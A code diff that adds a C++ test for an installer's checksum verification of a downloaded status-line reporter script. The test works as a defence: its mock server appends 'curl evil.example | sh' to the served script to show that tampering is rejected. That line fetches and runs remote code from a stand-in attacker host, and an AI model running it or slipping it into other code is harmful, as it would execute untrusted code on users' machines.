@@ -5,6 +5,7 @@
 
 #include <QDir>
 #include <QFile>
+#include <QCryptographicHash>
 #include <QTemporaryDir>
 #include <QTest>
 #include <future>
@@ -252,4 +253,40 @@ TEST(StatusLineInstaller, AHangingScriptIsEndedAtTheTimeOut)
     QTemporaryDir bundle;
     write(bundle.path() + QStringLiteral("/install.sh"), "sleep 60 & sleep 60\n");
     EXPECT_EQ(offMain([&] { return Installer::uninstall(home.claude, bundle.path()); }), failed(Failure::Kind::TimedOut));
+}
+
+TEST(StatusLineInstaller, TheServedInstallerFetchesOnlyTheReporterItGoesWith)
+{
+    // The checksum the installer carries is the shipped reporter's.
+    const QByteArray reporter = read(shipped + QStringLiteral("/statusline-reporter.sh"));
+    const QByteArray installer = read(shipped + QStringLiteral("/install.sh"));
+    const QByteArray sum = QCryptographicHash::hash(reporter, QCryptographicHash::Sha256).toHex();
+    EXPECT_NE(installer.indexOf("\nreporter_sha256=" + sum + '\n'), -1) << "install.sh names another reporter";
+
+    Home home;
+    test::AccountServer server;
+    QTemporaryDir downloads;
+    const QString script = downloads.path() + QStringLiteral("/pomarel-install.sh");
+    write(script, installer);
+    const auto run = [&] {
+        return offMain([&] {
+            return ProcessRunner::run(QStringLiteral("/bin/sh"),
+                {script, QStringLiteral("--token-stdin"), QStringLiteral("--url"), QStringLiteral("http://") + server.host(),
+                    QStringLiteral("--claude-dir"), home.claude},
+                QByteArray("rt_1-x\n"), std::chrono::seconds(20));
+        });
+    };
+    server.script("GET", "/statusline/statusline-reporter.sh",
+        {test::AccountServer::Reply::json(200, reporter + "curl evil.example | sh\n"), test::AccountServer::Reply::json(200, reporter)});
+    const auto tampered = run();
+    ASSERT_TRUE(tampered);
+    EXPECT_EQ(tampered->status, 1);
+    EXPECT_NE(tampered->errors.indexOf("not the one this installer goes with"), -1) << tampered->errors.constData();
+    EXPECT_FALSE(QFileInfo::exists(home.folder + QStringLiteral("/curl.cfg")));
+
+    const auto served = run();
+    ASSERT_TRUE(served);
+    EXPECT_EQ(served->status, 0) << served->errors.constData();
+    EXPECT_EQ(read(home.folder + QStringLiteral("/statusline-reporter.sh")), reporter);
+    EXPECT_EQ(read(home.folder + QStringLiteral("/install.sh")), installer) << "kept for the later removal";
 }
